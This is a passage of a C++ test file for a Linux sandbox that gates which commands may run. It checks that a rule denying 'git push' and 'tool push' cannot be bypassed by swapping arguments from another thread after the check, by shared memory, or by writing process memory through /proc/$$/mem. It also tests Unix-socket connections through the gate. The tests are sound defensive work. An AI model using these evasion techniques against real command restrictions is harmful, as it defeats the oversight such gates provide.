                fs::permissions(later, fs::perms::owner_all);
                Ran fresh = bash("'" + later.string() + "'", true, t.path());
                EXPECT_EQ(fresh.code, 5) << row << ": " << fresh.out;
                fs::remove(later);
            } else {
                std::printf("[ skipped ] %s: %s %s\n", row.c_str(), status.exec_reason.c_str(),
                            status.files_reason.c_str());
            }
            confine::set_exec_judge({});
            confine::detail::refuse_user_namespaces_for_tests(false);
            confine::detail::refuse_landlock_for_tests(false);
            confine::configure({});
        }
}

// A program judged by its arguments (a rule on "tool push" where "tool" may
// run) runs only while nothing but its caller can change them between the
// gate's reading and the kernel's: one started by a process with a second
// thread that switches "stat" to "push", or whose argument lies in memory a
// child shares, is refused; the ordinary ways (a shell's fork, vfork() of a
// single-threaded process) run it; writes of another's memory are refused.
TEST(ExecRace, AProgramJudgedByItsArgumentsNeverRunsWithArgumentsSwitchedAfterTheCheck)
{
    TempDir t;
    const fs::path ran = t.path() / "ran";
    const fs::path tool = t.path() / "tool";
    write_text(tool, fmt::format("#!/bin/sh\necho \"$1\" >> '{}'\n", ran.string()));
    fs::permissions(tool, fs::perms::owner_all);
    auto way = [&](const std::string& how, bool confined) {
        pf::SpawnOptions o;
        o.program = PELUNOX_EXEC_SWAP;
        o.args = {how, tool.string()};
        o.cwd = t.path();
        o.confined = confined;
        auto r = pf::run_captured(o, {.timeout = std::chrono::seconds(120)});
        return Ran{r && r->status ? r->status->code : -1, r ? r->out.text() + r->err.text() : r.error().message()};
    };
    auto recorded = [&] {
        std::error_code ec;
        std::string text = fs::exists(ran, ec) ? read_text(ran) : std::string();
        fs::remove(ran, ec);
        return text;
    };
    // The user's own runs: the switch works, and every way runs the tool.
    bool switched = false;
    for (int i = 0; i < 200 && !switched; ++i) {
        way("--threads", false);
        switched = recorded() == "push\n";
    }
    EXPECT_TRUE(switched) << "the second thread never got \"push\" through";
    for (const char* how : {"--shared", "--vfork", "--spawn", "--vfork-threads", "--vm-write"})
        EXPECT_EQ(way(how, false).code, 0) << how;
    recorded();

    struct State {
        const char* name;
        bool refuse_userns, refuse_landlock;
    } states[] = {{"full", false, false}, {"no user namespaces", true, false}, {"no Landlock", false, true}};
    for (const auto& s : states) {
        confine::detail::refuse_user_namespaces_for_tests(s.refuse_userns);
        confine::detail::refuse_landlock_for_tests(s.refuse_landlock);
        TempDir data;
        confine::configure({{data.path()}, {}, {}});
        auto refuses = [](const std::vector<std::string>& argv) {
            return argv.size() > 1 && (argv[0] == "tool" || argv[0] == "git") && argv[1] == "push";
        };
        confine::set_exec_judge(
            [&](const std::vector<std::string>& argv, const std::string&) -> std::optional<std::string> {
                if (refuses(argv))
                    return "refused: " + argv[0] + " push is a denied command";
                return std::nullopt;
            },
            {}, [](const std::string& name) { return name == "tool" || name == "git"; });
        const auto status = confine::status();
        if (!status.exec || !status.files) {
            std::printf("[ skipped ] %s: %s %s\n", s.name, status.exec_reason.c_str(), status.files_reason.c_str());
        } else {
            struct Row {
                const char* how;
                int code;
                const char* why;  // in the refusal
            } rows[] = {
                {"--threads", 4, "other threads"},
                {"--shared", 4, "memory shared"},
                {"--vfork-threads", 4, "runs on"},
                {"--vm-write", 5, ""},
                {"--vfork", 0, ""},
                {"--spawn", 0, ""},
            };
            for (const auto& r : rows) {
                // A race lost before the refusal would show on a later try.
                for (int i = 0; i < (r.code == 4 ? 5 : 1); ++i) {
                    Ran model = way(r.how, true);
                    EXPECT_EQ(model.code, r.code) << s.name << " " << r.how << ": " << model.out;
                    EXPECT_NE(model.out.find(r.why), std::string::npos) << s.name << " " << r.how << ": " << model.out;
                    const std::string got = recorded();
                    EXPECT_EQ(got, r.code == 0 ? "stat\n" : "") << s.name << " " << r.how;
                    if (model.code != r.code)
                        break;
                }
            }
            // Through a shell, the program runs with the arguments the rule
            // lets through; a sibling cannot open its memory for writing.
            EXPECT_EQ(bash("'" + tool.string() + "' stat && git --version | cut -c1-3", true, t.path()).out, "git\n")
                << s.name;
            EXPECT_EQ(recorded(), "stat\n") << s.name;
            Ran push = bash("git push; echo \"$?\"", true, t.path());
            EXPECT_NE(push.out.find("git push is a denied command"), std::string::npos) << s.name << ": " << push.out;
            EXPECT_EQ(bash("(exec 3<>/proc/$$/mem) 2>/dev/null && echo open || echo shut", true, t.path()).out,
                      "shut\n")
                << s.name;
            // Working in the root, Landlock's rules would let it write
            // there: only a read-only /proc keeps the memory shut.
            Ran at_root = bash("'" + tool.string() + "' stat", true, fs::path("/"));
            if (s.refuse_userns)
                EXPECT_NE(at_root.out.find("could write its memory"), std::string::npos) << at_root.out;
            EXPECT_EQ(recorded(), s.refuse_userns ? "" : "stat\n") << s.name << ": " << at_root.out;
        }
        confine::set_exec_judge({});
        confine::detail::refuse_user_namespaces_for_tests(false);
        confine::detail::refuse_landlock_for_tests(false);
        confine::configure({});
    }
    EXPECT_EQ(bash("(exec 3<>/proc/$$/mem) 2>/dev/null && echo open || echo shut", false, t.path()).out, "open\n");
}

// A connection the gate answers for the kernel fails as the kernel's would
// where the path leads to no socket (a program that finds no server where
// its socket should be starts its own), and reaches a socket of the
// caller's own working folder by any spelling of its path.
TEST_F(Roads, AUnixPathThatLeadsToNoSocketFailsAsTheKernelSaysAndItsOwnSocketAnswers)
{
    if (!status.network)
        GTEST_SKIP() << status.network_reason;
    write_text(free / "plain.txt", "not a socket\n");
    fs::create_symlink("loop", free / "loop");
    fs::create_symlink(free / "own.sock", free / "to-own");
    const std::string connect =
        "import os, socket, sys, threading\n"
        "if sys.argv[1] == 'own':\n"
        "    srv = socket.socket(socket.AF_UNIX)\n"
        "    srv.bind('own.sock')\n"
        "    srv.listen(1)\n"
        "    threading.Thread(target=lambda: srv.accept()[0].sendall(b'own answered'), daemon=True).start()\n"
        "c = socket.socket(socket.AF_UNIX)\n"
        "try:\n"
        "    c.connect(sys.argv[2])\n"
        "    print(c.recv(16).decode())\n"
        "except OSError as e:\n"
        "    print(os.strerror(e.errno))\n"
        "if sys.argv[1] == 'own':\n"
        "    os.unlink('own.sock')\n";
    write_text(free / "connect.py", connect);
    const std::pair<const char*, const char*> rows[] = {
        {"none", "missing.sock"},
        {"none", "plain.txt"},
        {"none", "plain.txt/x"},
        {"none", "loop"},
        {"none", "gone/missing.sock"},
        {"own", "own.sock"},
        {"own", "./sub/../own.sock"},
        {"own", "to-own"},
        {"own", "/proc/self/cwd/own.sock"},
        {"own", "/proc/thread-self/cwd/own.sock"},
    };
    fs::create_directories(free / "sub");
    for (const auto& [kind, path] : rows) {
        const std::string run = fmt::format("/usr/bin/python3 connect.py {} '{}'", kind, path);
        const std::string user = bash(run, false, free).out;
        EXPECT_EQ(bash(run, true, free).out, user) << path;
        if (std::string_view(kind) == "own")
            EXPECT_EQ(user, "own answered\n") << path;
    }
}
